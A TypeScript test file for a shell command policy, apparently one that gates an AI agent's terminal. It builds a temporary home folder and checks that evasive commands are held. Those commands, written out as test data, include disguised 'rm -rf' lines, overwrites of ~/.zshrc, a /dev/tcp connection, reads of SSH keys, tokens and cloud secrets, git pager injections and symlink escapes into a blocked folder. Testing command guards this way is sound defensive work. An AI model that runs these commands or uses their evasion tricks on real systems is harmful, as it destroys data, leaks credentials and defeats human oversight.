/*
 * Judges single shell lines that are easy to misread and checks the verdict for each. A small home
 * folder with a project, a scratch folder and two links is built on disk first, then one shared
 * policy is created. `rows` turns a table into pairs of place and line, and `judge` fills in the
 * placeholders and classifies the line in that place's context. The first table must be held, the
 * second allowed, and the last list names the exact verdict for a read-only command.
 */
import { mkdirSync, mkdtempSync, realpathSync, rmSync, symlinkSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { dirname, join } from 'node:path'
import { afterAll, expect, it } from 'vitest'
import type { PolicyContext } from './context.ts'
import { createCommandPolicy } from './policy.ts'

// Every line in this file is only judged. None is run.
const root = realpathSync(mkdtempSync(join(tmpdir(), 'jarn-test-')))
afterAll(() => rmSync(root, { recursive: true }))
/**
 * `scratch` lies outside the home folder and is the policy's temporary root. Rows use it to change
 * folder midway: after `cd() (true); cd SCRATCH`, the `cd` does nothing, so `rm -rf src` still
 * hits the project.
 */
const [home, project, scratch] = [join(root, 'home'), join(root, 'home/project'), join(root, 'tmp')]
// Rows depend on which files exist. `date > Documents/plans.txt` is held because it would replace
// a file, while `echo x > Documents/notes.txt` creates a new one and is allowed. `evil/ls` has the
// name of a harmless command but a destructive text, so a path that ends in `ls` must not pass for
// `ls`.
for (const [path, text] of Object.entries({
  'home/.netrc': '',
  'home/.zshrc': 'true',
  'home/.ssh/id_rsa': '',
  'home/Documents/Private/pin.txt': '',
  'home/Documents/plans.txt': 'plans',
  'home/project/server.pem': '',
  'home/project/src/a.ts': '',
  'home/project/evil/ls': 'rm -rf ~',
  'tmp/x': '',
})) {
  mkdirSync(dirname(join(root, path)), { recursive: true })
  writeFileSync(join(root, path), text)
}
// This path looks as if it were in the project but leads out of it. After `mv out-link h`, writing
// to `h/notes.txt` lands in the user's Documents.
symlinkSync(join(home, 'Documents'), join(project, 'out-link'))
symlinkSync(join(home, 'Documents/Private'), join(project, 'private-link'))

const policy = createCommandPolicy({
  os: { name: 'darwin', homeFolder: home, temporaryRoots: [scratch] },
  env: {},
  // Blocked folders come from the `blocked` field of a place instead, so that places with and
  // without them can share one policy.
  blockedFolders: () => [],
})
/**
 * It lies two levels below the home folder, so a search of the whole home folder reaches it. In
 * `rg -e pin -e project` both words are patterns, which leaves the current folder as the one
 * searched, and the row is held.
 */
const blocked = [join(home, 'Documents/Private')]
const PLACES = {
  task: { workspace: project },
  terminal: { workspace: home, guardWorkspaceSecrets: true },
  session: { workspace: project, guardWorkspaceSecrets: true, allowSafeInlineCode: true },
  'blocked-task': { workspace: project, blocked },
  'blocked-home': { workspace: home, blocked },
  'blocked-session': { workspace: home, blocked, allowSafeInlineCode: true },
} satisfies Record<string, PolicyContext>

/** Each row is a place and a line. "⏎" stands for a line break. */
const rows = (table: string) =>
  table
    .trim()
    .split(/\n+/)
    .map((row) => /^\s*(\S+)\s+(.*)$/.exec(row)!.slice(1) as [keyof typeof PLACES, string])

/**
 * A tilde stays in the line, so the policy has to resolve it against `homeFolder` itself. A
 * mistyped place is not caught by `rows`, which only casts it, and would pass undefined as the
 * context.
 */
const judge = (place: keyof typeof PLACES, line: string) =>
  policy.classifyShell(line.replaceAll('SCRATCH', scratch).replaceAll('⏎', '\n'), PLACES[place])

// `String.raw` keeps backslashes as typed: `s\rc` would otherwise hold a carriage return. A row
// still may not contain a dollar sign followed by an opening brace, which would be filled in by
// JavaScript. The shell drops quotes and escapes, so `r''m -r"f" s\rc` is `rm -rf src`. The text
// after `#` counts as well, since an interactive zsh does not treat it as a comment by default. A
// subscript in a variable's value runs when the variable is used as a number, hence the rows with
// `x='a[$(rm -rf src)]'`.
it.each(
  rows(String.raw`
  task  r''m -r"f" s\rc
  task  r\⏎m -rf src
  task  mkdir x=1; "x=1"/../evil/ls
  task  mkdir x=1; nohup x=1/../evil/ls
  task  node_modules/.bin/../../evil/ls
  task  ls # ; rm -rf src
  task  rm src/a.ts # ~/notes.txt
  task  true !-2

  task  echo "a$(echo "$(rm -rf src)")"
  task  echo *(e=rm\ -rf\ src=)
  task  cd() (true); cd SCRATCH; rm -rf src
  task  cd SCRATCH; ls () (rm -rf src); cd ~/project; ls
  task  ls='a[$(rm -rf src)]'; echo $((ls))
  task  x='a[$(rm -rf src)]'; [[ x -eq 0 ]]
  task  x='a[$(rm -rf src)]'; echo $y[x]
  task  x='a[$(rm -rf src)]'; printf %d x

  task  echo x >! ~/.zshrc
  task  echo x >>| ~/.zshrc
  task  echo x >>& ~/.zshrc
  task  echo x > =node
  task  echo x 2>&1>~/x
  task  exec 3<>/dev/tcp/example.com/80
  task  READNULLCMD=sh; < evil/ls
  task  HISTFILE=~/notes.txt
  task  mv out-link h; echo x > h/notes.txt
  task  cp -R out-link h; rm h/notes.txt
  task  echo 'gitdir: evil' > .git
  terminal  echo x > .local/bin/git
  terminal  echo x >> .config/git/config
  terminal  cp -R project/evil/. .
  terminal  date > Documents/plans.txt
  terminal  cp project/src/a.ts Documents/plans.txt
  terminal  cp project/plans.txt Documents
  terminal  date | tee Documents/plans.txt
  terminal  tar xf a.tar
  terminal  wget https://example.com/.zshenv

  task  cat <<-END⏎a⏎	END⏎rm -rf src
  task  cat <<A <<B⏎'⏎A⏎$(rm -rf src)⏎B
  task  sh <<'END'⏎rm -rf src⏎END
  task  sh <<< 'rm -rf src'

  task  awk -F -v 'BEGIN { system("id") }' x
  task  awk 'BEGIN { "id" | getline }'
  task  sed -i p 'w /x' src/a.ts
  task  sed --expression='w /x' a
  task  find . -execdir sh -c 'rm x' \;
  task  find . -fprintf ~/x a
  task  tar cf a.tar --checkpoint-action=exec=id src
  task  tar -I id -cf a.tar src
  task  ls | xargs -I{} sh -c {}
  task  install -s --strip-program=./evil/ls src/a.ts b
  task  cmake -E rm -rf src
  task  make 'x:=$(shell rm -rf src)'
  task  echo 'a:;rm -rf src' | make -f -
  task  man -P id ls
  task  more +'!id' a
  task  nano a
  task  git -ccore.pager=id log
  task  git --config-env core.pager=X log
  task  git fetch --upload-pa=id .
  task  GIT_EXTERNAL_DIFF=id git diff
  task  GH_BROWSER=./evil/ls gh browse
  task  gh release download -O ~/.zshrc --clobber
  task  gh repo clone a/b -- --upload-pack=id
  task  gh issue -t list create
  task  kubectl --user get apply -f a.yml
  task  helm template --post-renderer ./evil/ls a
  task  docker run -v ~:/h alpine rm -rf /h
  task  docker cp box:/a ~/.zshrc
  session  perl -e 'unlink glob "*"'
  session  python3 -c 'from os import remove; remove("a")'
  session  node -e 'require("fs/promises").rm("src", { recursive: true })'
  session  ruby -e 'File.delete "src/a.ts"'
  session  ruby -r net/http -e 'Net::HTTP.get URI "http://example.com"'
  session  python3 -c 'import os; os.rename("src", "b")'
  session  python3 -c 'import posix; posix.remove("src/a.ts")'
  blocked-session  python3 -c 'print(open("Documents/Private/pin.txt").read())'
  blocked-session  python3 -c 'import glob; print([open(f).read() for f in glob.glob("**/*.txt")])'
  session  python3 -c 'import os; open(os.path.expanduser("~/Documents/a.txt"), "w")'
  session  node -e 'require("fs").writeFileSync("../notes.txt", "")'
  session  node -e 'require("node:net").connect(80, "example.com")'

  task  gh auth status -at
  task  gh config get -h github.com oauth_token
  task  aws configure get aws_secret_access_key
  task  ps -A eww
  task  ssh box 'cat ~/.ss*/id*'
  task  grep -r BEGIN ~
  task  env -C ~ cat .netrc
  terminal  cat .*
  terminal  cat .[s]sh/*
  terminal  rg --hidden BEGIN
  terminal  find . -name 'id*' -exec cat {} +
  session  cat server.pe?

  blocked-task  cat priv*/pin.txt
  blocked-task  cat */*/pin.txt
  blocked-task  grep -R pin .
  blocked-task  find -L .
  blocked-task  rg --follow pin
  blocked-task  zip -r a.zip .
  blocked-task  mdfind pin
  blocked-task  env -C ~/Documents cat Private/pin.txt
  blocked-task  echo ~/Documents/Priv@te/pin.txt | tr @ a | xargs cat
  blocked-task  git diff --no-index ~/Documents src
  blocked-home  ln -s Documents d; cat d/Private/pin.txt
  blocked-home  rg -e pin -e project
  blocked-home  rg -v -A 3 project
  blocked-home  rg pin $X
  blocked-home  du -sh Doc*
  blocked-home  du -sh none/*
  blocked-home  zip -R project/a.zip '*.txt'
  blocked-home  tree -P 'pro*'
  blocked-home  nice rg project
  blocked-home  git grep --no-index pin
  blocked-home  grep -d recurse pin .
  blocked-home  grep --dereference-recursive pin project
  blocked-home  printf 'Documents/Priv%s' ate/pin.txt | sort --files0-from=-
  blocked-home  jq -n 'import "Private/pin" as $p {search:"Documents"}; $p'
  terminal  diff -N project .
  terminal  cat .codex/auth.json
  terminal  git config --global core.pager '-;rm -rf src'
  session  git log -p --submodule=diff`),
)('in the place %s, holds %j', (place, line) => {
  const { verdict, grant } = judge(place, line)
  // `toEqual` ignores undefined properties, so this also requires that a held line comes without a
  // grant.
  expect({ held: verdict !== 'allow', grant }).toEqual({ held: true })
})

// Near twins of held rows, which keep the policy from holding too much: `tee -a` appends where
// `tee` replaces, and `cp -n` leaves an existing file alone. The test compares the reason instead
// of the verdict, so a failure shows what the policy objected to.
it.each(
  rows(`
  task  echo $((1 + 2)) done!
  task  [[ 1 -lt 2 ]] && printf '%d %s' 3 apples
  task  (cd src && ls) # lists the sources
  task  awk -F '|' -v n=1 '{ print $n }' a
  task  sed -i.bak 's/a/b/' src/a.ts
  task  make -j4 MODE=debug
  task  gh -R a/b pr view 1 --json title
  task  gh release download -D assets
  task  kubectl -n shop get pods
  task  docker run -v ./src:/src alpine ls /src
  terminal  echo x > Documents/notes.txt
  terminal  date >> Documents/plans.txt
  terminal  date | tee -a Documents/plans.txt
  terminal  cp -n project/src/a.ts Documents/plans.txt
  terminal  grep '.*' project/src/*.ts
  terminal  rg pin project
  blocked-task  cat src/*.ts
  blocked-task  git log --oneline
  blocked-home  grep -rn pin project/src
  blocked-home  find project -name a.ts
  blocked-home  find project -name '*.ts'
  blocked-home  grep -rl pin --include='*.ts' project
  blocked-home  grep '[0-9]' project/src/a.ts
  blocked-home  du -sh project/src/*
  session  python3 -c 'print(6 * 7)'
  blocked-session  python3 -c 'print(open("Documents/notes.txt").read())'
  session  python3 -c 'a = [1, 2]; a.remove(1); print(a)'
  session  python3 -c 'import pandas; pandas.read_csv("a.csv").rename(columns={"a":"b"}).to_csv("b.csv")'
  session  python3 -c 'open("b.txt", "w").write(open("a.txt").read())'`),
)('in the place %s, allows %j', (place, line) => expect(judge(place, line).reason).toBe(''))

// Here "ask" and "refuse" are told apart. In `git stash -m list` the word "list" is the message of
// a new stash, so the line is no read, while `git stash list -n 3` only lists. `node -v` prints a
// version, but with a script after it the line is refused.
it.each([
  ['git stash -m list', 'ask'],
  ['git stash list -n 3', 'allow'],
  ['git -C src log', 'allow'],
  ['x=git; $x status', 'refuse'],
  ['{git,status}', 'refuse'],
  ['git config --global user.name', 'allow'],
  ['git config --list --show-origin', 'allow'],
  ['diff src/a.ts src/b.ts', 'allow'],
  ["jq '.important, .include' a.json", 'allow'],
  ['node -v', 'allow'],
  ['node -v src/a.js', 'refuse'],
  ['top -l 1 | head', 'allow'],
])('judges %j as a read: %s', (line, verdict) =>
  expect(policy.classifyShell(line, { ...PLACES['blocked-task'], readOnly: true }).verdict).toBe(verdict),
)
